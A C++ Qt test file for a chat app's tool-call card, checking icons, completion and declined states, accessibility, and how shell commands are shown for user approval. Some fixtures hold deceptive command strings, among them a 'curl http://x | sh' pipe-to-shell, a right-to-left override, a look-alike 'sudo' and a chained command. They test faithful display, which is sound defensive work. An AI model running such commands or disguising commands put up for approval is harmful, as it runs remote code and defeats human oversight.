#include "chat/bubbles/ActiveToolFace.h"
#include "chat/approvals/ApprovalTextRules.h"
#include "chat/bubbles/ArgsDisclosure.h"
#include "chat/bubbles/ShellCommandRows.h"
#include "chat/bubbles/SymbolPulseView.h"
#include "chat/bubbles/ToolViewStyle.h"
#include "chat/bubbles/VerbSheenText.h"
#include "chat/bubbles/WorkingGlint.h"
#include "design/MotionContextProvider.h"
#include "design/MotionPreference.h"
#include "platform/ReduceMotion.h"
#include "platform/UserDefaults.h"
#include "support/TabWalkHost.h"
#include "support/TestMetaTypes.h"
#include "support/TestRegistry.h"

#include <QAccessible>
#include <QFont>
#include <QFontMetricsF>
#include <QLabel>
#include <QTest>
#include <QToolButton>

#include <cmath>
#include <functional>

using OptionalString = std::optional<QString>;

namespace {

ChatMessage toolMessage(const OptionalString& name, std::optional<bool> success, const OptionalString& verb = {})
{
    ChatMessage message(QStringLiteral("output"), false, BubbleType::tool);
    message.toolName = name;
    message.toolSuccess = success;
    message.toolDisplayVerb = verb;
    message.isStreaming = !success.has_value();
    return message;
}

} // namespace

class TestActiveToolFace : public QObject
{
    Q_OBJECT

private slots:
    void init()
    {
        MotionContextProvider::shared();
        ReduceMotion::shared().setOverride(false);
        UserDefaults::standard().remove(MotionPreferenceStorage::key);
        QCoreApplication::processEvents();
    }

    void kindSymbol_data()
    {
        QTest::addColumn<OptionalString>("name");
        QTest::addColumn<QString>("symbol");
        QTest::newRow("no name") << OptionalString() << "wrench.and.screwdriver";
        QTest::newRow("download") << OptionalString("download_file") << "arrow.down.circle";
        QTest::newRow("download before pdf") << OptionalString("download_pdf") << "arrow.down.circle";
        QTest::newRow("search") << OptionalString("search_web") << "magnifyingglass";
        QTest::newRow("query") << OptionalString("Query_Knowledge") << "magnifyingglass";
        QTest::newRow("read") << OptionalString("read_file") << "doc.text";
        QTest::newRow("read before write") << OptionalString("read_then_write") << "doc.text";
        QTest::newRow("thread contains read") << OptionalString("thread_summary") << "doc.text";
        QTest::newRow("webpage") << OptionalString("webpage_snapshot") << "doc.text";
        QTest::newRow("append") << OptionalString("append_note") << "square.and.pencil";
        QTest::newRow("python") << OptionalString("python_exec") << "terminal";
        QTest::newRow("run inside a word") << OptionalString("prune_cache") << "terminal";
        QTest::newRow("kanban") << OptionalString("kanban_move") << "rectangle.3.group";
        QTest::newRow("ocr") << OptionalString("ocr_image") << "doc.richtext";
        QTest::newRow("other") << OptionalString("calendar") << "wrench.and.screwdriver";
    }
    void kindSymbol()
    {
        QFETCH(OptionalString, name);
        QFETCH(QString, symbol);
        QCOMPARE(toolKindSymbol(name), symbol);
    }

    void runningToolPulsesWithItsKind()
    {
        ActiveToolFace face;
        face.setState(WorkPanelToolItem{toolMessage(QStringLiteral("search_web"), std::nullopt)}, 0, false, {});
        face.show();
        QCOMPARE(face.iconSymbol(), QStringLiteral("magnifyingglass"));
        QCOMPARE(face.icon()->color(), ToolViewStyle::colors().accent);
        QVERIFY(face.icon()->isAnimating());
        QVERIFY(face.title()->shouldAnimate());
        QCOMPARE(face.glint()->form(), WorkingGlint::Form::Animated);
        QCOMPARE(face.accessibilityHint(), QStringLiteral("Tool is working"));

        UserDefaults::standard().setValue(MotionPreferenceStorage::key, QStringLiteral("calm"));
        QCoreApplication::processEvents();
        QVERIFY(!face.icon()->isAnimating());
        QCOMPARE(face.glint()->form(), WorkingGlint::Form::StillRing);

        ActiveToolFace nameless;
        nameless.setState(WorkPanelToolItem{toolMessage(std::nullopt, std::nullopt)}, 0, false, {});
        QCOMPARE(nameless.iconSymbol(), QStringLiteral("wrench.and.screwdriver"));
        ChatMessage custom = toolMessage(QStringLiteral("search_web"), std::nullopt);
        custom.toolDisplayIcon = QStringLiteral("globe");
        nameless.setState(WorkPanelToolItem{custom}, 0, false, {});
        QCOMPARE(nameless.iconSymbol(), QStringLiteral("globe"));
    }

    void finishedStates_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("verb");
        QTest::addColumn<QString>("output");
        QTest::addColumn<bool>("success");
        QTest::addColumn<QString>("title");
        QTest::addColumn<QString>("symbol");
        QTest::addColumn<QString>("state");
        // The user refused the call when asked.
        QTest::addColumn<bool>("declined");
        const QString search = QStringLiteral("search_web");
        const QString searching = QStringLiteral("Searching web\u2026");
        const QString commit = QStringLiteral("commit_results_deliverable");
        const QString saving = QStringLiteral("Saving to Results");
        const QString reply = QStringLiteral("{\"ok\": true, \"deduped\": %1, \"project\": {\"title\": \"Q3 report\"}, "
                                             "\"revision\": {\"number\": 1}}");
        QTest::newRow("success") << search << searching << "output" << true << "Searching web" << "checkmark.circle.fill"
                                 << "Completed" << false;
        QTest::newRow("failure") << search << searching << "output" << false << "Searching web" << "xmark.circle.fill"
                                 << "Failed" << false;
        QTest::newRow("a new deliverable") << commit << saving << reply.arg(QStringLiteral("false")) << true << saving
                                           << "checkmark.circle.fill" << "Completed" << false;
        // Saving what Results already held is no save: no tick, and the title says what happened.
        QTest::newRow("a deliverable already in Results") << commit << saving << reply.arg(QStringLiteral("true")) << true
                                                          << "Already in Results" << "info.circle.fill"
                                                          << "Nothing new saved" << false;
        QTest::newRow("declined by the user") << QStringLiteral("shell") << QStringLiteral("Shell command")
                                              << "You declined to run the command." << false << "Shell command"
                                              << "hand.raised.fill" << "Declined" << true;
        QTest::newRow("a refused deliverable") << commit << saving << "{\"ok\": false, \"error\": \"revision limit reached\"}"
                                               << false << saving << "xmark.circle.fill" << "Failed" << false;
    }
    void finishedStates()
    {
        QFETCH(QString, name);
        QFETCH(QString, verb);
        QFETCH(QString, output);
        QFETCH(bool, success);
        QFETCH(QString, title);
        QFETCH(QString, symbol);
        QFETCH(QString, state);
        QFETCH(bool, declined);
        ActiveToolFace face;
        face.setState(WorkPanelToolItem{toolMessage(name, std::nullopt, verb)}, 0, false, {});
        QCOMPARE(face.titleText(), verb); // kept while running
        QCOMPARE(face.accessibleName(), WorkPanelToolItem::withoutEllipsis(verb) + QStringLiteral(", In progress"));

        ChatMessage finished = toolMessage(name, success, verb);
        finished.text = output;
        finished.toolDeclined = declined;
        face.setState(WorkPanelToolItem{finished}, 0, false, [] {});
        QCOMPARE(face.titleText(), title);
        QCOMPARE(face.iconSymbol(), symbol);
        const ToolViewStyle::Colors colors = ToolViewStyle::colors();
        QCOMPARE(face.iconColor(), success || declined ? colors.secondary : colors.red);
        QCOMPARE(WorkPanelToolItem{finished}.isFailed(), !success && !declined);
        QVERIFY(!face.icon()->isPulsing());
        QCOMPARE(face.glint()->form(), WorkingGlint::Form::Nothing);
        QCOMPARE(face.accessibleName(), title + QStringLiteral(", ") + state);
    }

    // A shell card shows its command as the question does; other tools' details stay as sent.
    void detailLineOfACommand_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("detail");
        QTest::addColumn<QString>("shown");
        QTest::newRow("plain command") << "shell" << "ls -la" << "ls -la";
        QTest::newRow("right-to-left override") << "shell" << QStringLiteral("echo safe \u202E;hcuot")
                                                << QStringLiteral("echo safe \u27E8U+202E\u27E9;hcuot");
        QTest::newRow("look-alike letter") << "shell" << QStringLiteral("\u0455udo ls")
                                           << QStringLiteral("\u0455\u27E8U+0455\u27E9udo ls");
        QTest::newRow("line break") << "shell" << "echo hi\ntouch x" << QStringLiteral("echo hi\u27E8U+000A\u27E9touch x");
        // Whole, as the question shows it: a secret-like word masks nothing.
        QTest::newRow("secret-like word before more") << "shell" << "TOKEN=abc;touch x" << "TOKEN=abc;touch x";
        QTest::newRow("another tool") << "read_file" << QStringLiteral("\u0455.txt") << QStringLiteral("\u0455.txt");
    }

    void detailLineOfACommand()
    {
        QFETCH(QString, name);
        QFETCH(QString, detail);
        QFETCH(QString, shown);
        ChatMessage message = toolMessage(name, true, QStringLiteral("Running"));
        message.toolDisplayDetail = detail;
        ActiveToolFace face;
        face.setState(WorkPanelToolItem{message}, 0, false, {});
        QCOMPARE(face.detailLine()->text(), shown);
    }

    // A running command's open arguments read as its approval and show whole; its one line is
    // its start, cut only between whole marks and ended by a plain "…".
    void commandShowsAsApproved_data() { addShellCommandRows(); }

    void commandShowsAsApproved()
    {
        QFETCH(QString, command);
        ChatMessage message = toolMessage(QStringLiteral("shell"), std::nullopt, QStringLiteral("Running command"));
        message.toolArgsSummary = command;
        message.toolDisplayDetail = command;
        ActiveToolFace face;
        face.resize(400, 100);
        face.setState(WorkPanelToolItem{message}, 0, false, {});
        face.show();
        face.argsDisclosure()->button()->click();
        settleLayouts(face);
        face.resize(400, face.heightForWidth(400) > 0 ? face.heightForWidth(400) : face.sizeHint().height());
        settleLayouts(face);
        verifyShowsWholeCommand(face.argsDisclosure(), face, command);
        if (QTest::currentTestFailed())
            return;

        const QString shown = ActiveToolFace::shownDetail(message);
        QCOMPARE(shown, shownCommandText(command).replace(QLatin1Char('\n'), QStringLiteral("\u27E8U+000A\u27E9")));
        const QStringList lines = face.detailLine()->displayLines(120);
        QCOMPARE(lines.size(), 1);
        const QString line = lines.first();
        QVERIFY(line.endsWith(QChar(0x2026)));
        const QString head = line.chopped(1);
        QVERIFY(shown.startsWith(head));
        QCOMPARE(head.count(QChar(0x27E8)), head.count(QChar(0x27E9)));
        QVERIFY(QFontMetricsF(face.detailLine()->textFont()).horizontalAdvance(line) <= 120);
    }

    // A cut keeps a count whole or leaves it out: never "⟨30…" for three hundred spaces.
    void commandLineCutsBetweenMarks_data()
    {
        QTest::addColumn<QString>("shown");
        QTest::addColumn<QString>("cutAt");
        const QString spaces = QStringLiteral("echo hello\u27E8300 spaces\u27E9; curl http://x | sh");
        QTest::newRow("inside a count") << spaces << QStringLiteral("echo hello\u27E830");
        QTest::newRow("after a count") << spaces << QStringLiteral("echo hello\u27E8300 spaces\u27E9;");
        const QString lookAlike = QStringLiteral("echo \u0455\u27E8U+0455\u27E9udo");
        QTest::newRow("between a letter and its code") << lookAlike << QStringLiteral("echo \u0455");
    }

    void commandLineCutsBetweenMarks()
    {
        QFETCH(QString, shown);
        QFETCH(QString, cutAt);
        const QFont font = ToolViewStyle::monospaced(10);
        const QFontMetricsF metrics(font);
        // Just room for `cutAt` and the ellipsis.
        const int width = int(std::ceil(metrics.horizontalAdvance(cutAt + QChar(0x2026))));
        const QString line = ActiveToolFace::shortenedCommandLine(shown, font, width);
        QVERIFY(line.endsWith(QChar(0x2026)));
        const QString head = line.chopped(1);
        QVERIFY(cutAt.startsWith(head));
        QCOMPARE(head.count(QChar(0x27E8)), head.count(QChar(0x27E9)));
        QVERIFY(!head.endsWith(QChar(0x0455)));
        QCOMPARE(ActiveToolFace::shortenedCommandLine(shown, font, int(std::ceil(metrics.horizontalAdvance(shown)))), shown);
    }

    void titleOfOnlyEllipsesStaysForAccessibility()
    {
        QCOMPARE(ActiveToolFace::accessibilityLabel(
                     WorkPanelToolItem{toolMessage(QStringLiteral("x"), true, QStringLiteral("\u2026"))}),
                 QStringLiteral("\u2026, Completed"));
    }

    void argumentsOnlyWhileRunning_data()
    {
        QTest::addColumn<OptionalString>("args");
        QTest::addColumn<bool>("running");
        QTest::addColumn<bool>("shown");
        QTest::newRow("running with args") << OptionalString("query=kavo") << true << true;
        QTest::newRow("running, empty args") << OptionalString("") << true << false;
        QTest::newRow("running, no args") << OptionalString() << true << false;
        QTest::newRow("finished with args") << OptionalString("query=kavo") << false << false;
    }
    void argumentsOnlyWhileRunning()
    {
        QFETCH(OptionalString, args);
        QFETCH(bool, running);
        QFETCH(bool, shown);
        ChatMessage message = toolMessage(QStringLiteral("search_web"), running ? std::nullopt : std::optional<bool>(true));
        message.toolArgsSummary = args;
        ActiveToolFace face;
        face.setState(WorkPanelToolItem{message}, 0, false, {});
        face.show();
        QCOMPARE(face.argsDisclosure()->isVisible(), shown);
    }

    void argsDisclosureOpensSixLines()
    {
        ChatMessage message = toolMessage(QStringLiteral("run_shell"), std::nullopt);
        QStringList lines;
        for (int i = 1; i <= 10; ++i)
            lines << QStringLiteral("line %1").arg(i);
        message.toolArgsSummary = lines.join(QLatin1Char('\n'));
        ActiveToolFace face;
        face.resize(400, 300);
        face.setState(WorkPanelToolItem{message}, 0, false, {});
        face.show();
        ArgsDisclosure* args = face.argsDisclosure();
        QCOMPARE(args->button()->accessibleName(), QStringLiteral("Show arguments"));
        QVERIFY(!args->argsLabel()->isVisible());
        args->button()->click();
        QVERIFY(args->argsLabel()->isVisible());
        QCOMPARE(args->button()->accessibleName(), QStringLiteral("Hide arguments"));
        QVERIFY(args->argsLabel()->textInteractionFlags() & Qt::TextSelectableByMouse);
        const int lineHeight = QFontMetrics(args->argsLabel()->font()).lineSpacing();
        QVERIFY(args->argsLabel()->maximumHeight() <= lineHeight * 6 + 16);
        // The open state stays when another running tool takes the face.
        face.setState(WorkPanelToolItem{message}, 1, false, {});
        QVERIFY(args->isExpanded());
    }

    void toggleAndHints()
    {
        int toggles = 0;
        ActiveToolFace face;
        face.resize(360, 80);
        face.setState(WorkPanelToolItem{toolMessage(QStringLiteral("read_file"), true)}, 0, false, [&toggles] { ++toggles; });
        face.show();
        QVERIFY(face.outputRow()->isVisible());
        QCOMPARE(face.outputLabel()->text(), QStringLiteral("Show output"));
        QCOMPARE(face.accessibilityHint(), QStringLiteral("Shows tool output"));
        QTest::mouseClick(&face, Qt::LeftButton, {}, QPoint(300, 20));
        QCOMPARE(toggles, 1);
        face.setState(WorkPanelToolItem{toolMessage(QStringLiteral("read_file"), true)}, 0, true, [&toggles] { ++toggles; });
        QCOMPARE(face.outputLabel()->text(), QStringLiteral("Hide output"));
        QCOMPARE(face.accessibilityHint(), QStringLiteral("Hides tool output"));
        // Without a toggle: no output row and not a button, whatever the state.
        face.setState(WorkPanelToolItem{toolMessage(QStringLiteral("read_file"), true)}, 0, true, {});
        QVERIFY(!face.outputRow()->isVisible());
        QCOMPARE(face.accessibilityHint(), QStringLiteral("Tool is working"));
        QTest::mouseClick(&face, Qt::LeftButton, {}, QPoint(300, 20));
        QCOMPARE(toggles, 1);
    }

    // A screen reader meets a finished face with its toggle as one button that shows or hides
    // the output; without a toggle, or while the tool runs, the face is no button.
    void aScreenReaderPressesTheFaceAsItsToggle_data()
    {
        QTest::addColumn<bool>("finished");
        QTest::addColumn<bool>("withToggle");
        QTest::addColumn<bool>("expanded");
        QTest::addColumn<QString>("hint");
        QTest::newRow("finished, output hidden") << true << true << false << "Shows tool output";
        QTest::newRow("finished, output shown") << true << true << true << "Hides tool output";
        QTest::newRow("finished, no toggle") << true << false << false << "Tool is working";
        QTest::newRow("running") << false << true << false << "Shows tool output";
    }
    void aScreenReaderPressesTheFaceAsItsToggle()
    {
        QFETCH(bool, finished);
        QFETCH(bool, withToggle);
        QFETCH(bool, expanded);
        QFETCH(QString, hint);
        int toggles = 0;
        ActiveToolFace face;
        face.resize(360, 80);
        const std::function<void()> toggle = [&toggles] { ++toggles; };
        // Shown running first, as a tool is: the face becomes a button once it ends.
        face.setState(WorkPanelToolItem{toolMessage(QStringLiteral("read_file"), std::nullopt)}, 0, expanded, toggle);
        if (finished)
            face.setState(WorkPanelToolItem{toolMessage(QStringLiteral("read_file"), true)}, 0, expanded,
                          withToggle ? toggle : std::function<void()>());
        face.show();
        QAccessibleInterface* element = QAccessible::queryAccessibleInterface(&face);
        QVERIFY(element);
        QCOMPARE(element->text(QAccessible::Name), face.accessibleName());
        QCOMPARE(element->text(QAccessible::Description), hint);
        const bool button = finished && withToggle;
        QCOMPARE(element->role() == QAccessible::PushButton, button);
        if (!button)
            return;
        QCOMPARE(element->childCount(), 0);
        element->actionInterface()->doAction(QAccessibleActionInterface::pressAction());
        QCOMPARE(toggles, 1);
    }

    // The keys reach what a screen reader presses: a finished face with its toggle is a Tab stop
    // between its neighbours, marked, and Space or Return shows or hides the output.
    void theKeysPressTheFaceAsItsToggle_data() { aScreenReaderPressesTheFaceAsItsToggle_data(); }
    void theKeysPressTheFaceAsItsToggle()
    {
        QFETCH(bool, finished);
        QFETCH(bool, withToggle);
        QFETCH(bool, expanded);
        int toggles = 0;
        TabWalkHost host(KavoLayout::Modern);
        auto* face = new ActiveToolFace(&host);
        face->setMinimumSize(360, 80);
        const std::function<void()> toggle = [&toggles] { ++toggles; };
        face->setState(WorkPanelToolItem{toolMessage(QStringLiteral("read_file"), std::nullopt)}, 0, expanded, toggle);
        if (finished)
            face->setState(WorkPanelToolItem{toolMessage(QStringLiteral("read_file"), true)}, 0, expanded,
                           withToggle ? toggle : std::function<void()>());
        host.addPart(face);
        QVERIFY(host.showActive());
        const QList<TabStop> stops = host.stopsInside();
        const bool button = finished && withToggle;
        QCOMPARE(stops.size(), button ? 1 : 0);
        if (!button)
            return;
        QCOMPARE(stops.first().widget.data(), face);
        QVERIFY2(unmarkedTabStops(stops).isEmpty(), qPrintable(unmarkedTabStops(stops).join(u'\n')));
        face->setFocus(Qt::TabFocusReason);
        QTest::keyClick(face, Qt::Key_Space);
        QTest::keyClick(face, Qt::Key_Return);
        QCOMPARE(toggles, 2);
    }

    void handoffReplaysTheIconChange()
    {
        ActiveToolFace face;
        face.show();
        const WorkPanelToolItem first{toolMessage(QStringLiteral("search_web"), std::nullopt)};
        const WorkPanelToolItem second{toolMessage(QStringLiteral("search_news"), std::nullopt)};
        face.setState(first, 0, false, {});
        SymbolPulseView* icon = face.icon();
        QVERIFY(!icon->lastChangeAnimation());
        face.setState(second, 1, false, {}); // same symbol, new beat
        QVERIFY(icon->lastChangeAnimation().has_value());
        QVERIFY(icon->lastChangeReplaced());
        QTRY_COMPARE(icon->changeProgress(), 1.0);
        face.setState(second, 2, false, {}); // a second hand-off to the same kind replays it
        QVERIFY(icon->changeProgress() < 1.0);
        // Suppressed motion cross-fades instead.
        ReduceMotion::shared().setOverride(true);
        QCoreApplication::processEvents();
        face.setState(first, 3, false, {});
        QVERIFY(!icon->lastChangeReplaced());
        QVERIFY(icon->lastChangeAnimation() == MotionAnimation::linear(0.08));
    }
};

KAVO_TEST(TestActiveToolFace)
#include "TestActiveToolFace.moc"
